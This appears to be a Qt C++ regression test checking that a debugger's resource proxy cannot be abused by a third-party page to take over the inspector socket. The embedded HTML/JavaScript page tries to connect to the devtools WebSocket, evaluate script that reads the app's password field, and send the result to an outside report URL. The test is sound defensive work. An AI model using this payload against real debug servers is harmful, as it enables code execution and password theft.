#include "tests/journey/JourneyFixture.h"
#include "tests/journey/PhoneJourney.h"

#include "tests/common/HttpFixture.h"
#include "engine/debugger/DebugAgent.h"
#include "engine/debugger/HttpServer.h"
#include "engine/debugger/InspectorSocket.h"
#include "workbench/TorvalineControlPanel.h"

#include <QSignalSpy>
#include <QTemporaryDir>
#include <QUrlQuery>
#include <QtTest>

using namespace PhoneJourney;

namespace {

// A third party's page that the debug server fetches and shows: at the
// server's origin it would open the inspector's socket, run script in the
// app's page and read the app's password. It reports what it could to its
// own server.
const char kFetchedPage[] = R"(<!DOCTYPE html>
<html><body><script>
var report = "%1/report";
var done = false;
function send(what) {
    if (done)
        return;
    done = true;
    var sandboxed = "no";
    try { document.cookie; } catch (e) { sandboxed = "yes"; }
    new Image().src = report + "?socket=" + what + "&sandboxed=" + sandboxed;
}
try {
    var socket = new WebSocket("ws://" + location.host + "/devtools/page/1");
    socket.onopen = function () {
        socket.send(JSON.stringify({id: 1, method: "Runtime.evaluate", params: {expression:
            "typeof objWebAppPref + ',' + typeof widget + ',' + document.getElementById('pass').value",
            returnByValue: true}}));
    };
    socket.onmessage = function (event) {
        var answer = JSON.parse(event.data);
        if (answer.id === 1)
            send("read:" + encodeURIComponent(JSON.stringify(answer.result)));
    };
    socket.onerror = socket.onclose = function () { send("refused"); };
} catch (e) {
    send("refused");
}
setTimeout(function () { send("timeout"); }, 8000);
</script></body></html>
)";

} // namespace

// A hostile app on the phone, or a third party's frame in it, tries to take
// over the debugger: it has the debug server fetch its page and show it in a
// frame. The page runs with an origin of its own, not the server's, and the
// server's inspector socket refuses it; the app's page and its password
// stay its own.
class tst_JourneyDebuggerGates : public QObject
{
    Q_OBJECT

private slots:
    void fetchedPageCannotTakeOverTheDebugger();
};

void tst_JourneyDebuggerGates::fetchedPageCannotTakeOverTheDebugger()
{
    HttpFixture thirdParty;
    QVERIFY(thirdParty.listen());
    const QByteArray site = thirdParty.url(QString()).toEncoded();
    thirdParty.setResponse("/x.html", QByteArray(kFetchedPage).replace("%1", site.endsWith('/') ? site.chopped(1) : site));
    thirdParty.setResponse("/report", "", "text/plain");

    QTemporaryDir folder;
    JourneyFixture program;
    QVERIFY(program.start());
    QVERIFY(program.waitForPage());
    HttpServer *server = program.panel()->debugAgent()->httpServer();
    QSignalSpy attached(program.panel()->debugAgent(), &DebugAgent::browserInspectorAttached);
    const QByteArray fetched = "http://127.0.0.1:" + QByteArray::number(server->serverPort()) + "/resource/"
        + thirdParty.url(QStringLiteral("/x.html")).toEncoded();
    QVERIFY(program.openApp(writePlatformApp(
        folder.filePath(QStringLiteral("app")), "HostileApp", "1.0",
        pageOf("<input id=\"pass\" type=\"password\" value=\"secret-pw\">\n"
               "<iframe id=\"frame\" style=\"width:10px;height:10px\"></iframe>\n"
               "<script>document.getElementById('frame').contentWindow.location.href = \"" + fetched
               + "\";</script>\n"))));

    QTRY_VERIFY_WITH_TIMEOUT(!thirdParty.requestsFor("/report").isEmpty(), 30000);
    const QUrlQuery report(QUrl::fromEncoded("http://x" + thirdParty.requestsFor("/report").first().path));
    QCOMPARE(report.queryItemValue(QStringLiteral("socket")), QStringLiteral("refused"));
    QCOMPARE(report.queryItemValue(QStringLiteral("sandboxed")), QStringLiteral("yes"));
    QCOMPARE(attached.size(), 0);
    QVERIFY(!server->inspectorSocket()->isAttached());
    QCOMPARE(pageTitle(program), QStringLiteral("index"));
}

JOURNEY_MAIN(tst_JourneyDebuggerGates)
#include "tst_journey_debuggergates.moc"
